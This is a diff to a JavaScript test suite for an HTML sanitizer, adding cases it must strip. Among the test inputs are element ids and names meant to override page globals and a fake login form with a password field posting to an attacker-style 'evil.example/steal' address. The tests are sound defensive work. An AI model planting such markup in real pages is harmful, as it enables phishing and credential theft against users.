@@ -19,6 +19,15 @@ describe('sanitizeHtml', () => {
     ['an svg with a script', '<svg><script>alert(1)</script><circle r="1"></circle></svg>', '<svg><circle r="1"></circle></svg>'],
     ['an iframe', '<iframe src="https://evil.example"></iframe><p>正文</p>', '<p>正文</p>'],
     ['a style sheet that would restyle the app', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
+    ['ids and names that would stand for globals', '<div id="android"><img name="wxPay" src="a.png"><a name="cookie">锚</a></div>', '<div><img src="a.png"><a>锚</a></div>'],
+    [
+      'a form with its fields, keeping its text',
+      '<form action="https://evil.example/steal" method="post"><label>密码</label><input type="password" name="pw"><textarea>备注</textarea><select><option>甲</option></select><button type="submit">登录</button></form>',
+      '<label>密码</label>备注甲登录',
+    ],
+    ['a link that would leave the app', '<a href="https://evil.example/" target="_blank" style="color: blue;"><b>点此</b>了解</a>', '<a style="color: blue;"><b>点此</b>了解</a>'],
+    ['a link of an image map', '<map><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map>', '<map><area shape="rect" coords="0,0,9,9"></map>'],
+    ['an svg link', '<svg><a href="https://evil.example/" xlink:href="https://evil.example/"><text>字</text></a></svg>', '<svg><a><text>字</text></a></svg>'],
   ])('should remove %s', (_, html, safe) => {
     expect(sanitizeHtml(html)).toBe(safe)
   })
@@ -28,8 +37,8 @@ describe('sanitizeHtml', () => {
     ['bold, italics and underline', '<p><strong>重要</strong><em>说明</em><u>下划线</u></p>'],
     ['inline styles', '<p style="color: red; text-align: center;">红字居中</p>'],
     ['lists and tables', '<ol><li>一</li></ol><table><tbody><tr><td>格</td></tr></tbody></table>'],
-    ['an ordinary link', '<a href="https://example.com/a">链接</a>'],
-    ['a picture with a full address', '<img src="https://cdn.example/p.png" alt="图">'],
+    ['a picture from another host', '<img src="https://cdn.example/p.png" alt="图">'],
+    ['a class on a picture', '<p class="center"><img class="wide" src="https://cdn.example/p.png"></p>'],
   ])('should keep %s', (_, html) => {
     expect(sanitizeHtml(html)).toBe(html)
   })
